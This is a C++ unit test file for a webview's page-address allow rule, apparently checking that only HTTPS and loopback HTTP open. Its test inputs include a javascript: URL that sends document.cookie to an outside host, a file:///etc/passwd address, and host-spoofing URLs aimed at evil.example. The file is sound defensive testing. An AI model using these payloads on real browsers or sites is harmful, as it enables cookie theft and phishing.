#include "engine/webview/PageAddressRule.hpp"

#include <gtest/gtest.h>

namespace {

struct AddressCase {
    const char* url;
    bool allowed;
};

class PageAddresses : public ::testing::TestWithParam<AddressCase> {};

TEST_P(PageAddresses, OnlyHttpsAnywhereAndHttpOnThisMachineOpen) {
    EXPECT_EQ(engine::PageAddressRule::Allows(GetParam().url), GetParam().allowed) << GetParam().url;
}

INSTANTIATE_TEST_SUITE_P(
    Kinds, PageAddresses,
    ::testing::Values(
        AddressCase{"https://pay.example.com/checkout?order=1", true}, AddressCase{"HTTPS://Pay.Example.com", true},
        AddressCase{"https://pay.example.com:8443/a#b", true}, AddressCase{"http://127.0.0.1:8080/sandbox/pay/1", true},
        AddressCase{"http://127.1.2.3/", true}, AddressCase{"http://localhost:9/a", true},
        AddressCase{"http://[::1]:9/a", true},
        // Never a page of our own choosing.
        AddressCase{"file:///etc/passwd", false}, AddressCase{"FILE:///etc/passwd", false},
        AddressCase{"javascript:alert(1)", false}, AddressCase{"data:text/html,<b>x</b>", false},
        AddressCase{"about:blank", false}, AddressCase{"blob:https://pay.example.com/1", false},
        AddressCase{"ftp://127.0.0.1/", false}, AddressCase{"/etc/passwd", false}, AddressCase{"", false},
        // Plain http elsewhere, or a loopback look-alike.
        AddressCase{"http://pay.example.com/", false}, AddressCase{"http://127.0.0.1.evil.example/", false},
        AddressCase{"http://127.0.0.1@evil.example/", false}, AddressCase{"http://evil.example\\@127.0.0.1/", false},
        AddressCase{"http://127.0.0.256/", false}, AddressCase{"http://127.0.0.1:80x/", false},
        AddressCase{"http://[::1/", false}, AddressCase{"http:127.0.0.1/", false},
        // What a browser strips or rereads is not guessed at.
        AddressCase{" https://pay.example.com/", false}, AddressCase{"https://pay.example.com/\n", false},
        AddressCase{"https://pay.exa\tmple.com/", false}, AddressCase{"https:///path", false}));

TEST(PageAddressDescription, NamesOnlySchemeAndHost) {
    EXPECT_EQ(engine::PageAddressRule::Describe("http://user:pw@Evil.example:81/p?order=1"), "http://evil.example");
    EXPECT_EQ(engine::PageAddressRule::Describe("file:///etc/passwd"), "a file: address");
    EXPECT_EQ(engine::PageAddressRule::Describe("javascript:fetch('//x?'+document.cookie)"), "a javascript: address");
    EXPECT_EQ(engine::PageAddressRule::Describe("/etc/passwd"), "an address without a scheme");
}

}  // namespace
